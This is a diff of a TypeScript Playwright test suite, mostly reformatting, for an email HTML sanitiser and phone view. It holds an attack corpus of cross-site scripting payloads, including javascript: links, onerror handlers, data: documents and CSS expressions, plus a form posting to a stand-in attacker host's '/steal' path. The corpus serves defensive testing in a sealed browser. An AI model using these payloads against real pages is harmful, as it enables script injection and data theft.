@@ -30,10 +30,16 @@ const CORPUS: [string, string][] = [
   ["an unquoted script link", `<a href=javascript:${P}>unquoted</a>`],
   ["an entity-encoded script link", `<a href="&#106;&#97;vascript&colon;${P}">entity</a>`],
   ["a tab in the scheme", `<a href="java&#x09;script:${P}">tab</a>`],
-  ["xlink:href", `<svg width="100" height="40"><a xlink:href="javascript:${P}"><text x="10" y="20">xlink</text></a></svg>`],
+  [
+    "xlink:href",
+    `<svg width="100" height="40"><a xlink:href="javascript:${P}"><text x="10" y="20">xlink</text></a></svg>`,
+  ],
   ["a form with a script action", `<form action="javascript:${P}"><input type="submit" value="go"></form>`],
   ["a button formaction", `<form><button formaction="javascript:${P}">go</button></form>`],
-  ["a form posting away", `<form action="https://${EVIL}/steal" method="post"><input name="q" value="1"><input type="submit" value="send"></form>`],
+  [
+    "a form posting away",
+    `<form action="https://${EVIL}/steal" method="post"><input name="q" value="1"><input type="submit" value="send"></form>`,
+  ],
   ["math beside style", `<math><style><img src=x onerror=${P}></style></math>`],
   ["svg beside style", `<svg><style><img src=x onerror=${P}></style></svg>`],
   ["a noscript that hides markup", `<noscript><p title="</noscript><img src=x onerror=${P}>"></noscript>`],
@@ -42,26 +48,41 @@ const CORPUS: [string, string][] = [
   ["a base", `<base href="https://${EVIL}/"><img src="pixel.png" width="1" height="1">`],
   ["a script base", `<base href="javascript:${P}//"><img src="pixel.png">`],
   ["CSS expression()", `<div style="width:expression(${P})">expr</div>`],
-  ["CSS url(javascript:)", `<div style="background:url(javascript:${P})">css</div><style>body{background-image:url("javascript:${P}")}</style>`],
+  [
+    "CSS url(javascript:)",
+    `<div style="background:url(javascript:${P})">css</div><style>body{background-image:url("javascript:${P}")}</style>`,
+  ],
   ["a stylesheet from away", `<style>@import url(https://${EVIL}/x.css);</style><p>x</p>`],
   ["srcdoc", `<iframe srcdoc="<script>${P}</script>"></iframe>`],
   ["a frame with a script source", `<iframe src="javascript:${P}"></iframe>`],
   ["a data document link", `<a href="data:text/html,<script>${P}</script>">data link</a>`],
   ["a base64 data document link", `<a href="data:text/html;base64,${b64(`<script>${P}</script>`)}">data64 link</a>`],
-  ["a data document in an object and an embed", `<object data="data:text/html;base64,${b64(`<script>${P}</script>`)}"></object><embed src="data:text/html,<script>${P}</script>">`],
+  [
+    "a data document in an object and an embed",
+    `<object data="data:text/html;base64,${b64(`<script>${P}</script>`)}"></object><embed src="data:text/html,<script>${P}</script>">`,
+  ],
   ["a data document as an image", `<img src="data:text/html;base64,${b64(`<script>${P}</script>`)}">`],
   ["a template", `<template><img src=x onerror=${P}></template>`],
 ];
 
 const NEWSLETTER = `<!DOCTYPE html><html><head><style>.story td{font-family:Arial,sans-serif;font-size:15px;line-height:22px}</style></head>
 <body style="margin:0;padding:0;background:#f4f4f4"><table width="600" cellpadding="0" cellspacing="0" border="0" bgcolor="#ffffff" class="story">
-${Array.from({ length: 12 }, (_, n) => `<tr><td style="padding:0"><img src="https://img.test/${n}.jpg" width="600" height="200" alt="" style="display:block"></td></tr>
-<tr><td><h2 style="margin:0">Story ${n + 1}</h2><p>Spring concerts, a new night market and ten places for coffee, story ${n + 1}.</p><a href="https://news.test/${n}">Read more</a></td></tr>`).join("\n")}
+${Array.from(
+  { length: 12 },
+  (
+    _,
+    n,
+  ) => `<tr><td style="padding:0"><img src="https://img.test/${n}.jpg" width="600" height="200" alt="" style="display:block"></td></tr>
+<tr><td><h2 style="margin:0">Story ${n + 1}</h2><p>Spring concerts, a new night market and ten places for coffee, story ${n + 1}.</p><a href="https://news.test/${n}">Read more</a></td></tr>`,
+).join("\n")}
 </table></body></html>`;
 
 let browser: Browser;
 before(async () => {
-  browser = await chromium.launch({ executablePath: chromiumPath(), args: ["--disable-gpu", "--no-first-run", "--disable-background-networking", "--disable-sync"] });
+  browser = await chromium.launch({
+    executablePath: chromiumPath(),
+    args: ["--disable-gpu", "--no-first-run", "--disable-background-networking", "--disable-sync"],
+  });
 });
 after(async () => {
   await browser.close();
@@ -78,14 +99,24 @@ interface Observed {
   close: () => Promise<void>;
 }
 
-async function phoneContext(observed: Pick<Observed, "dialogs" | "evil">, pages: Record<string, string>): Promise<BrowserContext> {
-  const context = await browser.newContext({ viewport: { width: 390, height: 844 }, isMobile: true, hasTouch: true, deviceScaleFactor: 2 });
+async function phoneContext(
+  observed: Pick<Observed, "dialogs" | "evil">,
+  pages: Record<string, string>,
+): Promise<BrowserContext> {
+  const context = await browser.newContext({
+    viewport: { width: 390, height: 844 },
+    isMobile: true,
+    hasTouch: true,
+    deviceScaleFactor: 2,
+  });
   // Nothing leaves the machine: the pages are answered here, everything else is not found.
   await context.route("**/*", (route) => {
     const url = route.request().url();
     if (new URL(url).hostname === EVIL) observed.evil.push(url);
     const body = pages[url];
-    return body !== undefined ? route.fulfill({ status: 200, contentType: "text/html; charset=utf-8", body }) : route.fulfill({ status: 404, body: "" });
+    return body !== undefined
+      ? route.fulfill({ status: 200, contentType: "text/html; charset=utf-8", body })
+      : route.fulfill({ status: 404, body: "" });
   });
   context.on("page", (page) =>
     page.on("dialog", (dialog) => {
@@ -148,7 +179,9 @@ window.addEventListener("message", function (event) { window.__seen.push("window
 
 // A page that navigated away has lost what it saw: that is a finding, not a crash.
 function seenBy(page: Page): Promise<string[]> {
-  return page.evaluate(() => (window as unknown as { __seen: string[] }).__seen.slice()).catch(() => ["(the page was replaced)"]);
+  return page
+    .evaluate(() => (window as unknown as { __seen: string[] }).__seen.slice())
+    .catch(() => ["(the page was replaced)"]);
 }
 
 const isHeight = (message: string) => /^[1-9]\d*$/.test(message);
@@ -166,7 +199,11 @@ async function waitForHeight(observed: Observed): Promise<string[]> {
 async function tapEverything(mail: Frame): Promise<void> {
   const targets = mail.locator("a, button, input, summary, text");
   const count = await targets.count();
-  for (let i = 0; i < count; i += 1) await targets.nth(i).click({ timeout: 500, force: true }).catch(() => undefined);
+  for (let i = 0; i < count; i += 1)
+    await targets
+      .nth(i)
+      .click({ timeout: 500, force: true })
+      .catch(() => undefined);
   await new Promise((resolve) => setTimeout(resolve, 800));
 }
 
@@ -215,7 +252,10 @@ describe("the attack corpus", () => {
 
   test("the page policy alone stops markup that got past cleaning, and still lets the fit script run", async () => {
     const wrapped = wrapEmailHtmlDocument("<p>hello</p>");
-    const smuggled = wrapped.replace("<p>hello</p>", `<p>hello</p><script>${P}</script><img src=x onerror="${P}"><a href="javascript:${P}">tap</a>`);
+    const smuggled = wrapped.replace(
+      "<p>hello</p>",
+      `<p>hello</p><script>${P}</script><img src=x onerror="${P}"><a href="javascript:${P}">tap</a>`,
+    );
     const observed = { dialogs: [] as string[], evil: [] as string[], navigations: [] as string[] };
     const context = await phoneContext(observed, { [MAIL_URL]: smuggled });
     await context.addInitScript({ content: PHONE_BRIDGE });
@@ -226,7 +266,10 @@ describe("the attack corpus", () => {
       await page.waitForTimeout(800);
       const seen = await page.evaluate(() => (window as unknown as { __seen: string[] }).__seen.slice());
       assert.ok(seen.some(isHeight), `no height in ${JSON.stringify(seen)}`);
-      assert.deepEqual(seen.filter((message) => !isHeight(message)), []);
+      assert.deepEqual(
+        seen.filter((message) => !isHeight(message)),
+        [],
+      );
       assert.deepEqual(observed.dialogs, []);
     } finally {
       await context.close();
@@ -253,9 +296,15 @@ describe("the fit script", () => {
           viewWidth: document.documentElement.clientWidth,
         }));
         assert.ok(page.zoom > 0 && page.zoom < 1, `zoom ${page.zoom}`);
-        assert.ok(page.scrollWidth <= page.viewWidth + 1, `${page.scrollWidth} px of content in a ${page.viewWidth} px view`);
+        assert.ok(
+          page.scrollWidth <= page.viewWidth + 1,
+          `${page.scrollWidth} px of content in a ${page.viewWidth} px view`,
+        );
         assert.ok(page.height > 1000, `height ${page.height}`);
-        assert.ok(Math.abs(heights[heights.length - 1] - page.height) < 2, `reported ${heights.join(", ")}; the page is ${page.height} px`);
+        assert.ok(
+          Math.abs(heights[heights.length - 1] - page.height) < 2,
+          `reported ${heights.join(", ")}; the page is ${page.height} px`,
+        );
       } finally {
         await observed.close();
       }
@@ -273,7 +322,10 @@ describe("the fit script", () => {
       }));
       assert.equal(page.padding, "16px");
       assert.equal(page.zoom, "1");
-      assert.ok(Math.abs(heights[heights.length - 1] - page.height) < 2, `reported ${heights.join(", ")}; the page is ${page.height} px`);
+      assert.ok(
+        Math.abs(heights[heights.length - 1] - page.height) < 2,
+        `reported ${heights.join(", ")}; the page is ${page.height} px`,
+      );
     } finally {
       await observed.close();
     }
